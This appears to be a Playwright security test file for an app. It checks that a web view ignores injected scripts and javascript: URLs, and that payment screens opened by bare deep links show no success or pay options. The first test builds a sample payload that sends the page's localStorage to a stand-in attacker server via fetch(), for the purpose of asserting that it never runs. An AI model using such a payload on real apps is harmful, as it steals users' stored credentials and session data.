import { expect } from '@playwright/test';
import http from 'node:http';
import type { AddressInfo } from 'node:net';

import {
  chooseCompanyAndConsent,
  openAppLink,
  openRoute,
  signIn,
  waitForTabs,
} from './support/app';
import { app, test } from './support/fixtures';
import { openPromotion } from './support/screen';
import { requests } from './support/requests';

// A server of another origin that records what reaches it, as an attacker's would.
const received: string[] = [];
let collector: http.Server;
let collectorUrl = '';
test.beforeAll(async () => {
  collector = http.createServer((req, res) => {
    received.push(req.url ?? '');
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
    res.end();
  });
  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
  collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((resolve) => collector.close(() => resolve())));

/** What the script would do: mark the app's page and send everything the app stores away. */
const stealing = () =>
  `window.top.__ran = true;` +
  `fetch('${collectorUrl}/steal?d=' + encodeURIComponent(JSON.stringify(window.top.localStorage)));`;

test('an outside address opening the general web page runs no script of its own', async ({
  freshPage,
}) => {
  // Signed in by hand: what the page sends away is watched from its first request on, before
  // the signed-in fixture would hand the page over.
  const { page } = await freshPage();
  const sentAway: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(collectorUrl)) sentAway.push(request.url());
  });
  await chooseCompanyAndConsent(page);
  await signIn(page, '13800000001', 'Passw0rd!');
  await waitForTabs(page);
  const stored = await page.evaluate(() => Object.keys(localStorage).join(','));
  expect(stored.length, 'the signed-in app has stored something to steal').toBeGreaterThan(0);

  // The page loads, the script given with it does not run.
  const pageUrl = `${app.standIn.url}/web/promotion`;
  await openPromotion(
    page,
    `app://GeneralWebView?url=${encodeURIComponent(pageUrl)}&title=${encodeURIComponent('活动')}` +
      `&injectedJavaScript=${encodeURIComponent(stealing())}`,
    '春季活动',
  );
  await page.frameLocator('iframe').first().getByText('查看活动细则').waitFor();
  await page.getByText('活动', { exact: true }).first().waitFor();

  // A script address as the page: nothing loads and nothing runs.
  await openPromotion(
    page,
    `app://GeneralWebView?title=${encodeURIComponent('脚本')}&url=${encodeURIComponent(
      `javascript:${stealing()}`,
    )}`,
    '春季活动',
  );
  await page.getByText('脚本', { exact: true }).first().waitFor();
  // The view has had its turn (its address check runs right after it shows) and shows no page.
  await page.evaluate(
    () => new Promise((resolve) => requestAnimationFrame(() => setTimeout(resolve, 0))),
  );
  await expect(page.locator('iframe[title="web-page"]')).toHaveCount(0);

  expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBe(undefined);
  expect(sentAway).toEqual([]);
  expect(received).toEqual([]);
});

test('a payment result opened by a link, without an order, shows no success', async ({
  signedIn,
}) => {
  const { page } = await signedIn();
  // The mall's way back ends in the mall, whose privacy notice then covers the app: it goes last.
  for (const [route, message] of [
    ['TradePaidResult', '未找到订单信息'],
    ['PayBillSuccess', '未找到支付账单'],
    ['MallPayBillSuccess', '未找到支付订单'],
  ]) {
    await openAppLink(page, `rirudivuzizivar://open/${route}`);
    await page.getByText(message).waitFor();
    await expect(page.getByText(/支付成功|订单已支付/), route).toHaveCount(0);
    await page.getByText('返回', { exact: true }).last().click();
    await page.getByText(message).waitFor({ state: 'detached' });
  }
});

test('the mall cashier opened by a link without an order, or with an unknown one, offers nothing to pay', async ({
  signedIn,
}) => {
  const { page } = await signedIn();
  const opening: [string, () => Promise<void>, string][] = [
    // An app link names a route only.
    [
      'a link',
      () => openAppLink(page, 'rirudivuzizivar://open/MallOrderPayment'),
      '未找到订单信息',
    ],
    // A screen that hands on an order the service does not know.
    [
      'an unknown order',
      () => openRoute(page, 'MallOrderPayment', { orderId: 987654 }),
      '订单不存在',
    ],
  ];
  for (const [way, open, message] of opening) {
    await open();
    await page.getByTestId('missing-content').getByText(message).waitFor();
    for (const offered of ['确认支付', '支付宝', '微信支付', '云闪付']) {
      await expect(page.getByText(offered, { exact: true }), `${way}: ${offered}`).toHaveCount(0);
    }
    await expect(page.getByText(/支付剩余时间|¥/), way).toHaveCount(0);
    await page.getByText('返回', { exact: true }).last().click();
    await page.getByTestId('missing-content').waitFor({ state: 'detached' });
  }
  const logged = await requests();
  expect(
    logged.filter((r) => /\/order\/(pay$|payChannel\/)/.test(r.path)).map((r) => r.path),
  ).toEqual([]);
});
